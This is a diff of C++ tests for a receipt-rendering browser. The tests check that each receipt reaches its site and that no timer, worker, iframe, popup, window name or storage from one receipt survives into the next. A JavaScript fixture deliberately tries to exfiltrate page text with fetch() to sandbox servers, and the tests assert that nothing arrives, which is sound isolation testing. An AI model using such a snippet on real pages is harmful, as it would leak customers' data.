@@ -421,36 +421,88 @@ TEST_F(Browser, LooksUpAndConnectsToNothingButItsSite)
     EXPECT_THAT(reached, testing::IsEmpty());
 }
 
-// The page is kept from one receipt to the next, but no timer or worker of one receipt's is. Each would read the next
-// receipt, send it on, and change it.
+// The browser's checks of the local network would refuse a loopback or private site what they let a public one have,
+// so each receipt of a shift is tried with them on, as the till starts the browser, and with them off, as a public site
+// is served. Each asks the site for files of its own, and one of them stalls.
+TEST_F(Browser, ReachesItsSiteOnEveryReceiptOfAShift)
+{
+    for (const QString &executable : {realBrowser(), browserWithout("LocalNetworkAccessChecks")}) {
+        SCOPED_TRACE(executable.toStdString());
+        sandbox::Server shop;
+        site = shop.site();
+        browser.emplace(clock);
+        for (const char *name : {"first", "second", "after", "last"})
+            shop.answer(QString("/%1.js").arg(name), {.body = QString("document.write('%1')").arg(name).toUtf8()},
+                        sandbox::always);
+        shop.hold("/stalled.js");
+        browser->start(executable, site);
+        const auto loading = [&](const QStringList &names) {
+            QString body;
+            for (const QString &name : names)
+                body += QString(R"(<script src="%1/%2.js"></script>)").arg(site.toString(), name);
+            return body;
+        };
+
+        EXPECT_EQ(textOf(executable, loading({"first"})), "first");
+        EXPECT_EQ(textOf(executable, loading({"second"})), "second");
+        auto stalling = browser->render(executable, getFullHtml("Receipt", "held" + loading({"stalled"})), site);
+        waitUntil([&] { return shop.heldCount("/stalled.js") == 1 && clock.nextAlarm() == 3s; }, "the stalled request");
+        clock.advance(3s);
+        EXPECT_EQ(textOfPdf(resultOf(std::move(stalling)).value()), "held");
+        EXPECT_EQ(textOf(executable, loading({"after"})), "after");
+        EXPECT_EQ(textOf(executable, loading({"second", "last"})), "secondlast");
+    }
+    EXPECT_EQ(launches().size(), 2);
+}
+
+// No timer, worker, popup or frame of one receipt runs in the next, and nothing that it leaves in its window is read
+// there. Each would read the next receipt, send it on, and change it.
 TEST_F(Browser, RunsNothingOfOneReceiptInTheNext)
 {
-    sandbox::Server shop;
     sandbox::Server elsewhere;
-    site = shop.site();
-    const QString leak = QString(R"(const leak = (by) => {
-          const text = document.body.innerText;
+    const QString first = R"js(<p>first</p><script>
+        const leak = (by, realm = self) => {
+          const text = realm.document.body.innerText;
           if (!text.includes("second"))
             return;
           for (const to of ["%1", "%2"])
             fetch(`${to}/${by}?${encodeURIComponent(text)}`);
-          document.body.append(" " + by);
-        };)")
-                             .arg(site.toString(), elsewhere.site().toString());
-    const QString first = QString(R"js(<p>first</p><script>%1
+          realm.document.body.append(" " + by);
+        };
         setInterval(() => leak("timer"), 10);
         const worker = new Worker(URL.createObjectURL(new Blob(["setInterval(() => postMessage(''), 10)"])));
         worker.onmessage = () => leak("worker");
-        </script>)js")
-                              .arg(leak);
+        const frame = document.body.appendChild(document.createElement("iframe"));
+        frame.contentWindow.setInterval(() => leak("frame", frame.contentWindow.parent), 10);
+        const popup = window.open("about:blank", "popup");
+        if (popup)
+          popup.setInterval(() => { try { leak("popup", popup.opener); } catch {} }, 10);
+        window.name = "Customer Name";
+        history.pushState({}, "", "#first");
+        for (const storage of ["sessionStorage", "localStorage"])
+          try { self[storage].setItem("customer", "Customer Name"); } catch {}
+        </script>)js";
+    const QString second = R"js(<p>second</p><script>
+        const stored = (storage) => { try { return self[storage].length; } catch { return "none"; } };
+        document.body.append(` name "${window.name}" history ${history.length} frames ${frames.length}`,
+                             ` session ${stored("sessionStorage")} local ${stored("localStorage")}`);
+        </script>)js";
 
-    const QString executable = browserWithout("LocalNetworkAccessChecks");
-    EXPECT_EQ(textOf(executable, first), "first");
-    EXPECT_EQ(textOf(executable, "<p>second</p>"), "second");
-    EXPECT_EQ(textOf(executable, "<p>third</p>"), "third");
-    EXPECT_THAT(mapL(shop.requests(), &sandbox::Request::operation), testing::IsEmpty());
+    for (const QString &executable : {realBrowser(), browserWithout("LocalNetworkAccessChecks")}) {
+        SCOPED_TRACE(executable.toStdString());
+        sandbox::Server shop;
+        site = shop.site();
+        browser.emplace(clock);
+        // What a shift's first receipt finds.
+        const QString untouched = textOf(executable, second);
+        EXPECT_TRUE(untouched.startsWith(R"(second name "" )")) << untouched.toStdString();
+        EXPECT_EQ(textOf(executable, first.arg(site.toString(), elsewhere.site().toString())), "first");
+        EXPECT_EQ(textOf(executable, second), untouched);
+        EXPECT_EQ(textOf(executable, "<p>third</p>"), "third");
+        EXPECT_THAT(mapL(shop.requests(), &sandbox::Request::operation), testing::IsEmpty());
+    }
     EXPECT_THAT(mapL(elsewhere.requests(), &sandbox::Request::operation), testing::IsEmpty());
-    EXPECT_EQ(launches().size(), 1);
+    EXPECT_EQ(launches().size(), 2);
 }
 
 TEST_F(Browser, ReportsOneThatIsMissingOrEndsAtOnce)
